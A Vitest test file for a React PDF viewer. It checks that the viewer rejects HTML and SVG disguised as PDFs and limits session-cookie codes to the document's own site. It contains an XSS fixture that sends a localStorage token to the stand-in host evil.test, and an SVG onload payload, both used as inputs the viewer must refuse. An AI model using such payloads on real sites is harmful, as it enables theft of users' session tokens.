import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { render, screen, waitFor } from '@testing-library/react';
import { http, HttpResponse } from 'msw';
import { server } from '../../../test/msw';
import { COOKIE_CODE_PARAM, cookieStore } from '../cookies';
import { isPdfContent, NotAPdfError, PdfViewer, pdfViewerControl } from './index';

const PDF_BYTES = '%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\n%%EOF';
const HOSTILE_HTML = '<!doctype html><script>fetch("//evil.test/?t=" + localStorage.getItem("com.quarvio.storage"))</script>';

describe('isPdfContent', () => {
  it.each([
    { name: 'a PDF', content: PDF_BYTES, pdf: true },
    { name: 'a PDF after a little leading junk', content: `\r\n${PDF_BYTES}`, pdf: true },
    { name: 'an HTML page', content: HOSTILE_HTML, pdf: false },
    { name: 'an empty answer', content: '', pdf: false },
    { name: 'a header too far in', content: `${' '.repeat(2000)}${PDF_BYTES}`, pdf: false },
  ])('$name: $pdf', async ({ content, pdf }) => {
    expect(await isPdfContent(new Blob([content]))).toBe(pdf);
  });
});

describe('PdfViewer', () => {
  const made: Blob[] = [];
  const original = { create: URL.createObjectURL, revoke: URL.revokeObjectURL };

  beforeEach(() => {
    // jsdom makes no object addresses; record what the viewer would show instead.
    URL.createObjectURL = vi.fn((blob: Blob) => {
      made.push(blob);
      return `blob:app/${made.length}`;
    });
    URL.revokeObjectURL = vi.fn();
  });
  afterEach(() => {
    URL.createObjectURL = original.create;
    URL.revokeObjectURL = original.revoke;
    made.length = 0;
    pdfViewerControl.clear();
  });

  it.each([
    { name: 'HTML typed as HTML', body: HOSTILE_HTML, type: 'text/html' },
    { name: 'HTML that claims to be a PDF', body: HOSTILE_HTML, type: 'application/pdf' },
    { name: 'an SVG picture', body: '<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>', type: 'image/svg+xml' },
  ])('refuses $name: an error, no frame and no object address', async ({ body, type }) => {
    server.use(http.get('https://docs.test/doc.pdf', () => new HttpResponse(body, { headers: { 'Content-Type': type } })));
    const onError = vi.fn();
    const onLoad = vi.fn();
    render(<PdfViewer source={{ uri: 'https://docs.test/doc.pdf' }} onLoad={onLoad} onError={onError} />);
    await waitFor(() => expect(onError).toHaveBeenCalledWith(expect.any(NotAPdfError)));
    expect(onLoad).not.toHaveBeenCalled();
    expect(screen.queryByTestId('pdf-viewer__frame')).toBeNull();
    expect(made).toEqual([]);
  });

  it.each(['application/pdf', 'text/html', 'application/octet-stream'])('shows a PDF served as %s as a PDF object', async (type) => {
    server.use(http.get('https://docs.test/doc.pdf', () => new HttpResponse(PDF_BYTES, { headers: { 'Content-Type': type } })));
    const onLoad = vi.fn();
    render(<PdfViewer source={{ uri: 'https://docs.test/doc.pdf' }} onLoad={onLoad} />);
    const frame = await screen.findByTestId('pdf-viewer__frame');
    expect(frame.getAttribute('src')).toBe('blob:app/1');
    expect(made.map((blob) => blob.type)).toEqual(['application/pdf']);
    expect(onLoad).toHaveBeenCalledTimes(1);
  });

  it("carries the app's cookies for the document's site as the cookie store's one-time code, and none elsewhere", async () => {
    const site = 'http://docs-site.test';
    await cookieStore.setFromResponse(site, 'STUDENTPORSESSION=tok-9; HttpOnly');
    server.use(http.post(`${site}/__sandbox/web-session`, () => HttpResponse.json({ code: 'one-time' }, { status: 201 })));
    const fetched: string[] = [];
    server.use(
      http.get('*/doc.pdf', ({ request }) => {
        fetched.push(request.url);
        return new HttpResponse(PDF_BYTES, { headers: { 'Content-Type': 'application/pdf' } });
      }),
    );
    const { unmount } = render(<PdfViewer source={{ uri: `${site}/doc.pdf` }} />);
    await screen.findByTestId('pdf-viewer__frame');
    unmount();
    render(<PdfViewer source={{ uri: 'https://elsewhere.test/doc.pdf' }} />);
    await screen.findByTestId('pdf-viewer__frame');
    expect(fetched).toEqual([`${site}/doc.pdf?${COOKIE_CODE_PARAM}=one-time`, 'https://elsewhere.test/doc.pdf']);
    await cookieStore.setFromResponse(site, 'STUDENTPORSESSION=');
  });
});
